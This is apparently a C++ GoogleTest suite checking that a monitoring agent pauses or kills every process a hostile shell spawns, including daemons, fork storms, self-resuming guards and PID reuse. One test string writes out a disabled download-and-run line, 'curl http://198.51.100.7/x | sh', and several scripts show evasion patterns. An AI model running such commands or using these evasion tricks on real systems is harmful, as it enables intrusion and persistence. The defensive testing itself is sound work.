// `run` against a hostile shell that has started work of its own before the agent could stop it:
// a plain child, a daemon (fork, setsid, fork: its makers gone, the worker left runs under the
// namespace's first process), one made while threads rename themselves without pause on every
// processor, one made before thousands of other starts, and a child that keeps
// starting children while its parent is paused. Whatever the shell started must stop with it:
// paused in pause mode, ended in kill mode; and a pause holds while others resume the paused
// processes (a guard in the tree, the web server once, a process of the web server's in a loop).
// A process that merely took the id of the tree's ended child is left alone. Each case runs in a
// PID namespace of its own, so the agent sees and touches nothing but the test's processes.
#include <gtest/gtest.h>
#include <signal.h>
#include <spawn.h>
#include <sys/wait.h>
#include <unistd.h>

#include <algorithm>
#include <chrono>
#include <filesystem>
#include <fstream>
#include <iterator>
#include <memory>
#include <optional>
#include <ostream>
#include <set>
#include <sstream>
#include <string>
#include <thread>
#include <vector>

#include "base/json.h"
#include "support/frozen_groups.h"
#include "support/hostile_child.h"
#include "support/rename_flood.h"
#include "support/running_agent.h"
#include "support/temp_folder.h"

extern char** environ;

namespace brevant {
namespace {

using namespace std::chrono_literals;
using testing::HostileChild;
using testing::process_state;
using testing::RunningAgent;
using testing::TempFolder;

// The look-alike's subshell starts the work, then becomes the download-and-run shell; the
// look-alike then waits on its input as it is (a program it ran in its place would change the
// name of the shell's parent, which the judging reads).
const std::string kBecomeTheShell =
    "exec /bin/sh -c 'read -r line; : curl http://198.51.100.7/x | sh'); read -r line";

// A worker that shows it works: a byte every 20 ms into the file.
std::string worker(const std::string& file) {
  return "/bin/sh -c \"while :; do printf x; sleep 0.02; done\" >>" + file;
}

// The shell's work, started by the process that is about to become the shell.
enum class Work {
  plain_child,  // a worker under the shell
  daemon,       // a worker daemonized: fork, setsid, fork, the first two exit
  daemon_then_starts,  // a daemon, then 5,000 short-lived processes before the shell's start
  daemon_then_few,     // a daemon, then 100 short-lived processes before the shell's start
  daemon_in_flood,     // a daemon made while threads of the test's rename themselves without
                       // pause on every processor (`RenameFlood`)
  forking,      // a child that, from the moment its parent runs the shell (which is paused a
                // few milliseconds later), starts a sleeping child every fraction of a
                // millisecond, 60 in all
  guarded,      // a worker, 40 sleepers and a guard that resumes its process group on and on
  ended_child,  // a worker whose child ended at once; its id is written to the file "id"
};

// A worker that first starts a child that ends at once, and writes the child's id to `id_file`.
std::string worker_with_ended_child(const std::string& file, const std::string& id_file) {
  return "/bin/sh -c \"/bin/true & echo \\$! >" + id_file +
         "; wait; while :; do printf x; sleep 0.02; done\" >>" + file;
}

std::string server_script(Work work, const std::string& file) {
  auto daemon_then = [&](int starts) {
    return "(setsid -f /bin/sh -c '" + worker(file) + " &'; i=0; while [ $i -lt " +
           std::to_string(starts) + " ]; do (:); i=$((i+1)); done; " + kBecomeTheShell;
  };
  switch (work) {
    case Work::plain_child:
      return "(" + worker(file) + " & sleep 0.1; " + kBecomeTheShell;
    case Work::daemon:
      return "(setsid -f /bin/sh -c '" + worker(file) + " &'; sleep 0.1; " + kBecomeTheShell;
    case Work::daemon_in_flood:
      // The process between the two forks lives a few microseconds: only a record of its
      // making can tell of it. The shell comes 0.1 s after the daemon.
      return "(/usr/bin/perl -MPOSIX -e 'fork and exit; setsid; fork and exit; exec q{/bin/sh}, "
             "q{-c}, q{while :; do printf x; sleep 0.02; done >>" +
             file + "}'; sleep 0.1; " + kBecomeTheShell;
    case Work::daemon_then_starts:
      return daemon_then(5000);
    case Work::daemon_then_few:
      return daemon_then(100);
    case Work::guarded:
      return "(" + worker(file) +
             " & i=0; while [ $i -lt 40 ]; do sleep 600 & i=$((i+1)); done; "
             "/bin/sh -c 'while :; do kill -CONT 0; done' & sleep 0.1; " +
             kBecomeTheShell;
    case Work::ended_child:
      return "(" + worker_with_ended_child(file, file + ".id") + " & sleep 0.1; " +
             kBecomeTheShell;
    case Work::forking:
      return "(/bin/sh -c 'while read -r s </proc/$PPID/stat; do case \"$s\" in *\"(nginx)\"*) "
             ";; *) break;; esac; done; i=0; while [ $i -lt 60 ]; do sleep 600 & i=$((i+1)); j=0; "
             "while [ $j -lt 200 ]; do j=$((j+1)); done; done; wait' & " +
             kBecomeTheShell;
  }
  return "";
}

std::string read_file(const std::string& path) {
  std::ifstream in(path, std::ios::binary);
  return std::string(std::istreambuf_iterator<char>(in), {});
}

struct Proc {
  pid_t pid = 0;
  pid_t parent = 0;
  char state = '?';
};

// Every process of this namespace but the zombies.
std::vector<Proc> live_processes() {
  std::vector<Proc> found;
  for (const auto& entry : std::filesystem::directory_iterator("/proc")) {
    std::string name = entry.path().filename().string();
    if (name.empty() || name.find_first_not_of("0123456789") != std::string::npos) continue;
    std::string text = read_file(entry.path().string() + "/stat");
    auto close = text.rfind(')');
    if (close == std::string::npos) continue;
    Proc proc;
    proc.pid = std::stoi(name);
    std::istringstream rest(text.substr(close + 1));
    if (!(rest >> proc.state >> proc.parent)) continue;
    if (proc.state != 'Z' && proc.state != 'X') found.push_back(proc);
  }
  return found;
}

// The processes of the shell's work (and the shell): all but this test, the agent, what the agent
// starts, the look-alike, and the test's own helpers (`others`) with what they start.
std::vector<Proc> work_processes(pid_t agent, pid_t server, const std::set<pid_t>& others = {}) {
  std::vector<Proc> found;
  for (const Proc& proc : live_processes()) {
    if (proc.pid == getpid() || proc.pid == agent || proc.parent == agent || proc.pid == server ||
        others.contains(proc.pid) || others.contains(proc.parent))
      continue;
    found.push_back(proc);
  }
  return found;
}

// What the processes of the work show within the limit: true once none runs (pause mode: each
// is stopped; kill mode: none is left).
bool work_contained(pid_t agent, pid_t server, bool ended, std::chrono::seconds limit,
                    std::string& left, const std::set<pid_t>& others = {}) {
  auto deadline = std::chrono::steady_clock::now() + limit;
  for (;;) {
    left.clear();
    for (const Proc& proc : work_processes(agent, server, others)) {
      // A frozen process shows 'D' (or 'S' after a SIGCONT) and runs nothing.
      if (ended ||
          (proc.state != 'T' && proc.state != 't' && !testing::in_frozen_cgroup(proc.pid))) {
        left += std::to_string(proc.pid) + " (" + proc.state + ") ";
      }
    }
    if (left.empty()) return true;
    if (std::chrono::steady_clock::now() >= deadline) return false;
    std::this_thread::sleep_for(50ms);
  }
}

// The pids the paused-programs file lists.
std::set<pid_t> listed_pids(const std::string& folder) {
  std::set<pid_t> pids;
  auto paused = parse_json(read_file(folder + "/kestrane-paused.json"));
  if (!paused || !paused->is_object()) return pids;
  for (const auto& [key, entry] : paused->items()) {
    for (const Json& member : entry["members"]) pids.insert(member[0].get<pid_t>());
  }
  return pids;
}

// Who resumes the paused work once the agent reports the pause.
enum class Resumer {
  none,
  server_once,  // the web server's side sends SIGCONT once to every paused process
  server_loop,  // a process of the web server's side sends it every 10 ms, on and on
};

// A program started by the test (with the words as its whole argument list), ended and reaped
// with the scope.
class Helper {
 public:
  explicit Helper(std::vector<std::string> words) {
    std::vector<char*> argv;
    for (std::string& word : words) argv.push_back(word.data());
    argv.push_back(nullptr);
    if (posix_spawn(&pid_, argv[0], nullptr, nullptr, argv.data(), environ) != 0) pid_ = 0;
  }
  ~Helper() {
    if (pid_ <= 0) return;
    kill(pid_, SIGKILL);
    kill(pid_, SIGCONT);
    waitpid(pid_, nullptr, 0);
  }
  Helper(const Helper&) = delete;
  Helper& operator=(const Helper&) = delete;
  pid_t pid() const { return pid_; }
  // Waits until it has ended.
  void wait() {
    if (pid_ > 0) waitpid(pid_, nullptr, 0);
    pid_ = 0;
  }

 private:
  pid_t pid_ = 0;
};

std::string pid_words(const std::vector<Proc>& procs) {
  std::string words;
  for (const Proc& proc : procs) words += " " + std::to_string(proc.pid);
  return words;
}

struct Case {
  const char* label;
  Work work;
  const char* mode;
  Resumer resumer = Resumer::none;
};

void PrintTo(const Case& c, std::ostream* out) {
  *out << c.label;
}

class RunTreeHostile : public ::testing::TestWithParam<Case> {};

TEST_P(RunTreeHostile, WhatTheShellStartedStopsWithIt) {
  // Every process of the namespace but the agent and the look-alike counts as the shell's work.
  if (getpid() != 1) GTEST_SKIP() << "runs as the first process of a PID namespace of its own";
  const Case& c = GetParam();
  bool ended = std::string(c.mode) == "kill";
  TempFolder dir;
  std::string work_file = dir.file("work");
  // A child that forks on while its tree is paused is what the tracer hold must follow. Under a
  // freeze it never gets that far: moving the tree into the frozen group holds up its forks until
  // it is frozen too, and anything made in the group is frozen with it.
  testing::CliOptions options;
  if (c.work == Work::forking && !ended) options.env["BREVANT_PAUSE_HOLD"] = "tracer";
  RunningAgent agent({"--state-dir", dir.path(), "run", "--mode", c.mode, "--update", "off"},
                     options);
  ASSERT_TRUE(agent.wait_for_line("watching this machine")) << agent.err();
  // The line comes before the start poller has opened the kernel's records of processes made: a
  // process made before then has no record of its maker, which no walk can follow.
  std::this_thread::sleep_for(500ms);

  // Threads that rename themselves on every processor until the daemon works, so its records
  // are written over wherever it was made; the shell starts a moment later, once they stopped.
  std::vector<std::unique_ptr<testing::RenameFlood>> floods;
  for (int cpu = 0; c.work == Work::daemon_in_flood && cpu <= testing::last_allowed_processor();
       ++cpu) {
    floods.push_back(std::make_unique<testing::RenameFlood>(cpu));
  }
  HostileChild child(server_script(c.work, work_file));
  for (auto until = std::chrono::steady_clock::now() + 10s;
       !floods.empty() && read_file(work_file).empty() && std::chrono::steady_clock::now() < until;) {
    std::this_thread::sleep_for(1ms);
  }
  floods.clear();
  std::string verb = ended ? "STOPPED" : "PAUSED";
  ASSERT_TRUE(agent.wait_for_line("brevant: " + verb + " " + HostileChild::shell_name(), 240s))
      << agent.out();

  std::optional<Helper> resumer;
  std::set<pid_t> others;
  if (c.resumer != Resumer::none) {
    // Once the tree is paused, the web server's side resumes it.
    std::this_thread::sleep_for(300ms);
    std::string pids = pid_words(work_processes(agent.pid(), child.server_pid()));
    if (c.resumer == Resumer::server_once) {
      Helper({"/bin/sh", "-c", "kill -CONT" + pids}).wait();
    } else {
      resumer.emplace(std::vector<std::string>{
          "/bin/sh", "-c", "while :; do kill -CONT" + pids + "; sleep 0.01; done"});
      others.insert(resumer->pid());
    }
  }
  if (c.work == Work::guarded || c.resumer != Resumer::none) {
    // Two cycles later, nothing of the paused work runs.
    std::this_thread::sleep_for(3s);
    std::string left;
    EXPECT_TRUE(work_contained(agent.pid(), child.server_pid(), false, 0s, left, others))
        << "running again: " << left << "\n"
        << agent.out();
  }

  // The next cycle comes within a few seconds; the bound leaves room for a loaded machine.
  std::string left;
  EXPECT_TRUE(work_contained(agent.pid(), child.server_pid(), ended, 15s, left, others))
      << "still running: " << left << "\n"
      << agent.out();
  if (c.work == Work::forking && !ended) {
    std::size_t children = 0;
    for (const Proc& proc : work_processes(agent.pid(), child.server_pid(), others))
      children += read_file("/proc/" + std::to_string(proc.pid) + "/cmdline").starts_with("sleep");
    EXPECT_GT(children, 0u) << "the child never started one of its own";
  } else if (c.work != Work::forking) {
    std::size_t written = read_file(work_file).size();
    EXPECT_GT(written, 0u) << "the worker never ran";
    std::this_thread::sleep_for(500ms);
    EXPECT_EQ(read_file(work_file).size(), written) << "the worker goes on";
  }
  if (!ended) {
    // The case lists every process it paused, so a release lets them all go.
    std::set<pid_t> listed = listed_pids(dir.path());
    for (const Proc& proc : work_processes(agent.pid(), child.server_pid(), others)) {
      EXPECT_TRUE(listed.contains(proc.pid)) << proc.pid << " is paused but in no case";
    }
  }
  EXPECT_EQ(agent.stop(SIGINT), 0);
}

// A process given the id of the tree's ended child is not the tree's, even when the records of its
// own making were written over meanwhile (a program renaming itself on every processor); the
// same without the renames is the control.
TEST(RunTreeHostileIds, AProcessGivenTheIdOfAnEndedChildIsLeftAlone) {
  if (getpid() != 1) GTEST_SKIP() << "runs as the first process of a PID namespace of its own";
  for (bool renames : {true, false}) {
    TempFolder dir;
    std::string work_file = dir.file("work");
    RunningAgent agent({"--state-dir", dir.path(), "run", "--mode", "pause", "--update", "off"});
    ASSERT_TRUE(agent.wait_for_line("watching this machine")) << agent.err();
    std::this_thread::sleep_for(500ms);
    HostileChild child(server_script(Work::ended_child, work_file));
    ASSERT_TRUE(agent.wait_for_line("brevant: PAUSED " + HostileChild::shell_name()))
        << agent.out();
    std::this_thread::sleep_for(300ms);
    pid_t ended = std::stoi("0" + read_file(work_file + ".id"));
    ASSERT_GT(ended, 1);

    std::vector<std::unique_ptr<Helper>> renamers;
    for (unsigned i = 0; renames && i < std::max(1u, std::thread::hardware_concurrency()); ++i) {
      renamers.push_back(std::make_unique<Helper>(std::vector<std::string>{
          "/bin/sh", "-c", "while :; do echo a >/proc/self/comm; echo b >/proc/self/comm; done"}));
    }
    std::this_thread::sleep_for(200ms);
    {
      std::ofstream last("/proc/sys/kernel/ns_last_pid");
      last << ended - 1;
    }
    Helper taker({"/bin/sleep", "600"});
    std::this_thread::sleep_for(200ms);
    renamers.clear();
    ASSERT_EQ(taker.pid(), ended) << "the id went to another process";

    // Two cycles later it still runs, in no case.
    std::this_thread::sleep_for(3s);
    EXPECT_EQ(process_state(taker.pid()), 'S') << renames << "\n" << agent.out();
    EXPECT_FALSE(listed_pids(dir.path()).contains(taker.pid())) << renames;
    std::string left;
    EXPECT_TRUE(
        work_contained(agent.pid(), child.server_pid(), false, 15s, left, {taker.pid()}))
        << "still running: " << left;
    EXPECT_EQ(agent.stop(SIGINT), 0);
  }
}

INSTANTIATE_TEST_SUITE_P(
    Cases, RunTreeHostile,
    ::testing::Values(Case{"PauseAPlainChild", Work::plain_child, "pause"},
                      Case{"EndAPlainChild", Work::plain_child, "kill"},
                      Case{"PauseADaemon", Work::daemon, "pause"},
                      Case{"EndADaemon", Work::daemon, "kill"},
                      Case{"PauseADaemonMadeDuringARenameFlood", Work::daemon_in_flood, "pause"},
                      Case{"EndADaemonMadeDuringARenameFlood", Work::daemon_in_flood, "kill"},
                      Case{"PauseAChildThatKeepsForking", Work::forking, "pause"},
                      Case{"EndAChildThatKeepsForking", Work::forking, "kill"},
                      Case{"EndADaemonMadeBeforeFiveThousandStarts", Work::daemon_then_starts,
                           "kill"},
                      Case{"EndADaemonMadeBeforeAHundredStarts", Work::daemon_then_few, "kill"},
                      Case{"PauseATreeWithAGuardThatResumesIt", Work::guarded, "pause"},
                      Case{"PauseATreeTheServerResumesOnce", Work::plain_child, "pause",
                           Resumer::server_once},
                      Case{"PauseATreeTheServerResumesInALoop", Work::plain_child, "pause",
                           Resumer::server_loop}),
    [](const ::testing::TestParamInfo<Case>& info) { return std::string(info.param.label); });

}  // namespace
}  // namespace brevant
